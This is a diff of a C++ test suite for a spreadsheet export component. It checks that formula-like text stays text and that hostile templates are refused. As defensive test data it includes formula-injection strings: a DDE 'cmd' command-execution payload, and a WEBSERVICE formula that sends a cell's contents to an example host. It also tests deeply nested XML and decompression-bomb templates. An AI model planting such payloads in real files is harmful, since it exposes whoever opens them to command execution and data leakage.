@@ -2,6 +2,7 @@
 // groups, the open-copy guard and the hand-over to the viewer, read back with
 // our reader and with openpyxl.
 #include "fixture.h"
+#include "hostiletemplates.h"
 #include "openpyxl_dump.h"
 
 #include "foundation/testing/fulldisk.h"
@@ -11,14 +12,21 @@
 #include "foundation/xlsx/reader.h"
 #include "foundation/xlsx/spreadsheet.h"
 
+#include <QDeadlineTimer>
 #include <QDir>
 #include <QFile>
 #include <QJsonArray>
+#include <QProcess>
 #include <QSet>
 #include <QTemporaryDir>
 #include <QScopeGuard>
 #include <QTest>
+#include <QThread>
 #include <zip.h>
+
+#include <fcntl.h>
+#include <sys/file.h>
+#include <unistd.h>
 
 #include <algorithm>
 #include <charconv>
@@ -26,6 +34,7 @@
 #include <cstdlib>
 #include <limits>
 #include <map>
+#include <optional>
 #include <set>
 #include <string>
 #include <vector>
@@ -34,6 +43,7 @@ using xlsx::Reader;
 using CellType = xlsx::Reader::CellType;
 
 Q_DECLARE_METATYPE(xlsx::Reader::CellType)
+Q_DECLARE_METATYPE(QList<hostile::Expansion>)
 
 namespace {
 
@@ -100,8 +110,19 @@ QList<ValueCase> valueCases()
         {"escape-like text", Value(QStringLiteral("_x0041_")), CellType::Text, Value(QStringLiteral("_x0041_")), {},
          QStringLiteral("_x005F_x0041_")},
         {"too long text", Value(longText), CellType::Text, Value(longText.left(32767)), {}},
-        {"formula", Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), CellType::Formula, Value(),
-         QStringLiteral("=if(G5>0,F5/G5,F5)")},
+        // Texts from the data that a spreadsheet program would take for a
+        // formula stay texts: only setFormula writes a formula.
+        {"text like a formula", Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), CellType::Text,
+         Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), {}},
+        {"sum typed as text", Value(QStringLiteral("=1+1")), CellType::Text, Value(QStringLiteral("=1+1")), {}},
+        {"hyperlink typed as text", Value(QStringLiteral("=HYPERLINK(\"http://example.com/x\",\"คลิก\")")),
+         CellType::Text, Value(QStringLiteral("=HYPERLINK(\"http://example.com/x\",\"คลิก\")")), {}},
+        {"web service typed as text", Value(QStringLiteral("=WEBSERVICE(\"http://example.com/?q=\"&A1)")),
+         CellType::Text, Value(QStringLiteral("=WEBSERVICE(\"http://example.com/?q=\"&A1)")), {}},
+        {"plus sign first", Value(QStringLiteral("+1+1")), CellType::Text, Value(QStringLiteral("+1+1")), {}},
+        {"minus sign first", Value(QStringLiteral("-2+3")), CellType::Text, Value(QStringLiteral("-2+3")), {}},
+        {"at sign first", Value(QStringLiteral("@SUM(A1:A2)")), CellType::Text, Value(QStringLiteral("@SUM(A1:A2)")),
+         {}},
         {"lone equals sign", Value(QStringLiteral("=")), CellType::Text, Value(QStringLiteral("=")), {}},
         {"dde link stays text", Value(QStringLiteral("=cmd|' /C calc'!A0")), CellType::Text,
          Value(QStringLiteral("=cmd|' /C calc'!A0")), {}},
@@ -180,6 +201,13 @@ private slots:
         open(sheet);
         sheet.SETCELLS(6, 3, QStringLiteral("เดิม")); // a value to be replaced
         sheet.SETCELLS(6, 3, input);
+        // A text also through the typed setter, over a formula of the
+        // program's own: the same cell as SETCELLS writes.
+        const bool isTextInput = input.typeId() == QMetaType::QString;
+        if (isTextInput) {
+            sheet.setFormula(7, 3, QStringLiteral("=C5+1"));
+            sheet.setText(7, 3, input.toString());
+        }
         QVERIFY(sheet.SETVISIBLE(false));
 
         Reader book(copyPath());
@@ -188,6 +216,54 @@ private slots:
         QCOMPARE(book.value(6, 3), stored);
         QCOMPARE(book.formula(6, 3), formula);
         QCOMPARE(book.numberFormat(6, 3), QStringLiteral("#,##0.00")); // the prepared cell keeps its style
+        if (isTextInput) {
+            QCOMPARE(book.type(7, 3), type);
+            QCOMPARE(book.value(7, 3), stored);
+            QCOMPARE(book.formula(7, 3), formula);
+        }
+    }
+
+    // The formulas that the program itself writes, with or without their
+    // "=", over a text or a number, are formulas for both readers; the
+    // workbook computes them when it opens.
+    void programFormulas_data()
+    {
+        QTest::addColumn<QString>("written");
+        QTest::addColumn<Value>("before");
+        QTest::addColumn<QString>("formula");
+        QTest::newRow("with its equals sign") << "=SUM(C5:C6)" << Value() << "=SUM(C5:C6)";
+        QTest::newRow("without it") << "C5*2" << Value() << "=C5*2";
+        QTest::newRow("over a text") << "=if(C5>0,C6/C5,C6)" << Value(QStringLiteral("ข้อความ"))
+                                     << "=if(C5>0,C6/C5,C6)";
+        QTest::newRow("over a number") << "=C5+C6" << Value(12.5) << "=C5+C6";
+    }
+
+    void programFormulas()
+    {
+        QFETCH(QString, written);
+        QFETCH(Value, before);
+        QFETCH(QString, formula);
+        ScriptedSeams ui;
+        SpreadsheetComponent sheet;
+        open(sheet);
+        if (before.isValid())
+            sheet.SETCELLS(8, 4, before);
+        sheet.setFormula(8, 4, written);
+        QVERIFY_THROWS_EXCEPTION(xlsx::Error, sheet.setFormula(8, 5, QStringLiteral("=")));
+        QVERIFY(sheet.SETVISIBLE(false));
+
+        Reader book(copyPath());
+        QVERIFY2(book.isOpen(), qPrintable(book.errorString()));
+        QCOMPARE(book.type(8, 4), CellType::Formula);
+        QCOMPARE(book.formula(8, 4), formula);
+        QVERIFY(book.fullCalcOnLoad());
+        OpenpyxlDump dump(copyPath());
+        if (!dump.available())
+            QSKIP(qPrintable(dump.skipReason()));
+        QVERIFY2(dump.ok(), qPrintable(dump.error()));
+        const QJsonObject cell = dump.cell(QStringLiteral("D8"));
+        QCOMPARE(cell.value(QStringLiteral("type")).toString(), QStringLiteral("f"));
+        QCOMPARE(cell.value(QStringLiteral("value")).toString(), formula);
     }
 
     // Every value kind at once, read by openpyxl.
@@ -394,7 +470,7 @@ private slots:
         for (int r = 7; r <= 10; ++r) {
             sheet.SETCELLS(r, 2, QStringLiteral("    ภาควิชา %1").arg(r));
             sheet.SETCELLS(r, 3, r * 100.25);
-            sheet.SETCELLS(r, 4, QStringLiteral("=C%1*2").arg(r));
+            sheet.setFormula(r, 4, QStringLiteral("=C%1*2").arg(r));
         }
         sheet.SETCELLSFONTBLOD(7, 5, false);
         sheet.GROUPROWS(7, 10); // departments under the faculty
@@ -676,32 +752,238 @@ private slots:
         QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("work_p.xlsx")});
     }
 
-    // The disk is full when the template is copied: the opening fails (the
-    // report's guard shows its message) and the working copy as it stood
-    // stays, not an empty file.
+    void fullDiskAtOpeningKeepsTheWorkingCopy_data()
+    {
+        QTest::addColumn<bool>("fileSystem");
+        // The file-size limit of the process (EFBIG): works for every user.
+        QTest::newRow("no room left for the file") << false;
+        // A small tmpfs filled up (ENOSPC): where the test may mount one.
+        QTest::newRow("file system full") << true;
+    }
+
+    // The disk is full when the template is copied: the opening fails as a
+    // full disk (the report's guard says so) and the working copy as it
+    // stood stays, not an empty file.
     void fullDiskAtOpeningKeepsTheWorkingCopy()
     {
+        QFETCH(bool, fileSystem);
         QTemporaryDir dir;
+        std::optional<FullFileSystem> small;
+        if (fileSystem) {
+            small.emplace(dir.path());
+            if (!small->mounted())
+                QSKIP("this process may not mount a file system of its own");
+        }
         const QString copy = dir.filePath(QStringLiteral("work_p.xlsx"));
         QFile old(copy);
         QVERIFY(old.open(QIODevice::WriteOnly));
         old.write("the previous report");
         old.close();
+        if (small)
+            QVERIFY(small->fill());
         SpreadsheetComponent sheet;
-        bool thrown = false;
+        std::optional<xlsx::OpenError::Kind> refused;
         {
-            FullDisk full{rlim_t(0)};
-            QVERIFY(full.active());
+            std::optional<FullDisk> full;
+            if (!small) {
+                full.emplace(rlim_t(0));
+                QVERIFY(full->active());
+            }
             try {
                 sheet.FILEOPEN(m_template, copy, QStringLiteral("Sheet1"), false);
-            } catch (const xlsx::Error &) {
-                thrown = true;
+            } catch (const xlsx::OpenError &e) {
+                refused = e.kind();
             }
         }
-        QVERIFY(thrown);
+        QVERIFY(refused.has_value());
+        QCOMPARE(*refused, xlsx::OpenError::Kind::DiskFull);
         QVERIFY(old.open(QIODevice::ReadOnly));
         QCOMPARE(old.readAll(), QByteArray("the previous report"));
-        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("work_p.xlsx")});
+        QStringList left = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden);
+        left.removeOne(QStringLiteral(".filler"));
+        QCOMPARE(left, QStringList{QStringLiteral("work_p.xlsx")});
+    }
+
+    // Templates made to harm are refused by the opening as unreadable (the
+    // report shows its damaged-template box), without a crash and without
+    // taking the memory they ask for; the working copy as it stood stays.
+    void refusesHostileTemplates_data()
+    {
+        QTest::addColumn<int>("kind"); // 0: nested, 1: expanding
+        QTest::addColumn<QString>("part");
+        QTest::addColumn<QList<hostile::Expansion>>("expansions");
+        using E = hostile::Expansion;
+        const QList<E> none;
+        // 7 KB that nest 30,000 elements deep: the row edits walked them by
+        // recursion, off the end of the stack.
+        QTest::newRow("sheet nested 30,000 deep") << 0 << "xl/worksheets/sheet1.xml" << none;
+        QTest::newRow("styles nested 30,000 deep") << 0 << "xl/styles.xml" << none;
+        QTest::newRow("workbook part nested 30,000 deep") << 0 << "xl/workbook.xml" << none;
+        QTest::newRow("shared strings nested 30,000 deep") << 0 << "xl/sharedStrings.xml" << none;
+        // About a megabyte that expands to a gigabyte.
+        QTest::newRow("a part of 1 GB, declared") << 1 << QString() << QList<E>{E{1024}};
+        QTest::newRow("a part of 1 GB declared as 4 KB") << 1 << QString() << QList<E>{E{1024, 4096}};
+        QTest::newRow("three parts of 200 MB") << 1 << QString() << QList<E>{E{200}, E{200}, E{200}};
+    }
+
+    void refusesHostileTemplates()
+    {
+        QFETCH(int, kind);
+        QFETCH(QString, part);
+        QFETCH(QList<hostile::Expansion>, expansions);
+        QTemporaryDir dir;
+        const QString hostileTemplate = dir.filePath(QStringLiteral("hostile.xlsx"));
+        if (kind == 0) {
+            QVERIFY(hostile::writeDeep(m_template, hostileTemplate, part.toLatin1().constData(), 30000));
+            QVERIFY(QFileInfo(hostileTemplate).size() < 16 * 1024);
+        } else {
+            QVERIFY(hostile::writeExpanding(m_template, hostileTemplate, expansions));
+            QVERIFY(QFileInfo(hostileTemplate).size() < 8 * 1024 * 1024);
+        }
+        const QString copy = dir.filePath(QStringLiteral("work_p.xlsx"));
+        {
+            QFile old(copy);
+            QVERIFY(old.open(QIODevice::WriteOnly));
+            old.write("the previous report");
+        }
+        const bool measured = hostile::resetPeak();
+        SpreadsheetComponent sheet;
+        std::optional<xlsx::OpenError::Kind> refused;
+        try {
+            sheet.FILEOPEN(hostileTemplate, copy, QStringLiteral("Sheet1"), false);
+            // Were it opened, the filling must not crash either.
+            sheet.INSERTROWS(6, 3);
+            sheet.SETCELLS(6, 1, QStringLiteral("ข้อความ"));
+            sheet.SETCELLSFONTBLOD(6, 1, true);
+        } catch (const xlsx::OpenError &e) {
+            refused = e.kind();
+        } catch (const std::exception &e) {
+            QFAIL(qPrintable(QStringLiteral("not refused by the opening: %1").arg(QString::fromLocal8Bit(e.what()))));
+        }
+        if (measured) {
+            const double grown = hostile::peakGrowthMb();
+            QVERIFY2(grown >= 0 && grown < 64, qPrintable(QStringLiteral("the opening took %1 MB").arg(grown)));
+        }
+        QVERIFY2(refused.has_value(), "the hostile template was opened");
+        QCOMPARE(*refused, xlsx::OpenError::Kind::TemplateUnreadable);
+        QVERIFY(!sheet.workbook());
+        QFile old(copy);
+        QVERIFY(old.open(QIODevice::ReadOnly));
+        QCOMPARE(old.readAll(), QByteArray("the previous report"));
+        // Our reader refuses them as well.
+        const Reader book(hostileTemplate);
+        QVERIFY(!book.isOpen());
+    }
+
+    // Templates within the bounds open and fill as ever: nested as deep as
+    // allowed, a picture of some megabytes.
+    void templatesWithinTheBoundsOpen_data()
+    {
+        QTest::addColumn<int>("depth");
+        QTest::addColumn<QList<hostile::Expansion>>("expansions");
+        QTest::newRow("sheet nested 100 levels deep, the most") << 99 << QList<hostile::Expansion>();
+        QTest::newRow("a part of 16 MB") << 0 << QList<hostile::Expansion>{hostile::Expansion{16}};
+    }
+
+    void templatesWithinTheBoundsOpen()
+    {
+        QFETCH(int, depth);
+        QFETCH(QList<hostile::Expansion>, expansions);
+        QTemporaryDir dir;
+        const QString source = dir.filePath(QStringLiteral("source.xlsx"));
+        // The sheet's root element and 99 nested ones: 100 levels.
+        QVERIFY(depth == 0 ? hostile::writeExpanding(m_template, source, expansions)
+                           : hostile::writeDeep(m_template, source, "xl/worksheets/sheet1.xml", depth));
+        ScriptedSeams ui;
+        SpreadsheetComponent sheet;
+        sheet.FILEOPEN(source, copyPath(), QStringLiteral("Sheet1"), false);
+        sheet.INSERTROWS(6, 3);
+        sheet.SETCELLS(6, 1, QStringLiteral("ข้อความ"));
+        sheet.SETCELLSFONTBLOD(6, 1, true);
+        QVERIFY(sheet.SETVISIBLE(false));
+        Reader book(copyPath());
+        QVERIFY2(book.isOpen(), qPrintable(book.errorString()));
+        QCOMPARE(book.value(6, 1), Value(QStringLiteral("ข้อความ")));
+        QCOMPARE(book.formula(15, 3), QStringLiteral("=SUM(C5:C14)"));
+    }
+
+    // The hidden temporary files that saves cut off by a kill left beside
+    // the working copy go with its next save; everything else stays: the
+    // file of a save in progress (it holds a lock on it), other names, a
+    // folder and a link of such a name.
+    void nextSaveRemovesLeftovers()
+    {
+        QTemporaryDir dir;
+        QTemporaryDir elsewhere;
+        const QString copy = dir.filePath(QStringLiteral("work_p.xlsx"));
+        const auto make = [&](const QString &name) {
+            QFile f(dir.filePath(name));
+            return f.open(QIODevice::WriteOnly) && f.write("PK\x03\x04 half a workbook") > 0;
+        };
+        const QStringList leftovers{QStringLiteral(".work_p.xlsx.AbC123"), QStringLiteral(".work_p.xlsx.x9Y8z7")};
+        const QStringList kept{QStringLiteral(".work_p.xlsx.Live01"), QStringLiteral(".work_p.xlsx.bak"),
+                               QStringLiteral(".work_p.xlsx.AbC12"), QStringLiteral(".work_p.xlsx.AbC-23"),
+                               QStringLiteral(".work_p.xlsx.AbC1234"), QStringLiteral(".other_p.xlsx.AbC123"),
+                               QStringLiteral("work_p.xlsx.AbC123"), QStringLiteral(".work_p.xlsxAAbC123")};
+        for (const QString &name : leftovers + kept)
+            QVERIFY(make(name));
+        QVERIFY(QDir(dir.path()).mkdir(QStringLiteral(".work_p.xlsx.Dir123")));
+        const QString target = elsewhere.filePath(QStringLiteral("keep.xlsx"));
+        QVERIFY(QFile(target).open(QIODevice::WriteOnly));
+        QVERIFY(QFile::link(target, dir.filePath(QStringLiteral(".work_p.xlsx.Lnk123"))));
+        // A save of another process in progress: it holds its file locked.
+        const int live = ::open(QFile::encodeName(dir.filePath(kept[0])).constData(), O_RDONLY | O_CLOEXEC);
+        QVERIFY(live >= 0);
+        const auto closeLive = qScopeGuard([live] { ::close(live); });
+        QCOMPARE(::flock(live, LOCK_EX | LOCK_NB), 0);
+
+        ScriptedSeams ui;
+        SpreadsheetComponent sheet;
+        sheet.FILEOPEN(m_template, copy, QStringLiteral("Sheet1"), false);
+        sheet.SETCELLS(5, 1, QStringLiteral("ข้อความ"));
+        QVERIFY(sheet.SETVISIBLE(false));
+
+        QStringList want = kept;
+        want << QStringLiteral("work_p.xlsx") << QStringLiteral(".work_p.xlsx.Lnk123");
+        QStringList left = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::System);
+        want.sort();
+        left.sort();
+        QCOMPARE(left, want);
+        QVERIFY(QFileInfo(dir.filePath(QStringLiteral(".work_p.xlsx.Dir123"))).isDir());
+        QVERIFY(QFile::exists(target));
+        QCOMPARE(Reader(copy).value(5, 1), Value(QStringLiteral("ข้อความ")));
+    }
+
+    // A save really cut off: another process saves a large workbook again
+    // and again and is killed while a temporary file of it lies beside the
+    // working copy. The next save (here) removes the file.
+    void nextSaveRemovesWhatAKilledSaveLeft()
+    {
+        QTemporaryDir dir;
+        const QString copy = dir.filePath(QStringLiteral("work_p.xlsx"));
+        const auto temporaries = [&] {
+            return QDir(dir.path()).entryList({QStringLiteral(".work_p.xlsx.*")}, QDir::Files | QDir::Hidden);
+        };
+        QStringList left;
+        // The kill may come just after a save renamed its file: then again.
+        for (int attempt = 0; attempt < 20 && left.isEmpty(); ++attempt) {
+            QProcess saver;
+            saver.start(QStringLiteral(XLSX_SAVE_HELPER), {m_template, copy});
+            QVERIFY2(saver.waitForStarted(60000), qPrintable(saver.errorString()));
+            QDeadlineTimer deadline(120000);
+            while (temporaries().isEmpty() && saver.state() == QProcess::Running && !deadline.hasExpired())
+                QThread::msleep(5);
+            QCOMPARE(saver.state(), QProcess::Running);
+            saver.kill();
+            QVERIFY(saver.waitForFinished(60000));
+            left = temporaries();
+        }
+        QVERIFY2(!left.isEmpty(), "no save was cut off");
+        ScriptedSeams ui;
+        SpreadsheetComponent sheet;
+        sheet.FILEOPEN(m_template, copy, QStringLiteral("Sheet1"), false);
+        QVERIFY(sheet.SETVISIBLE(false));
+        QCOMPARE(temporaries(), QStringList());
     }
 
     void refusesCellsOutsideTheSheet_data()
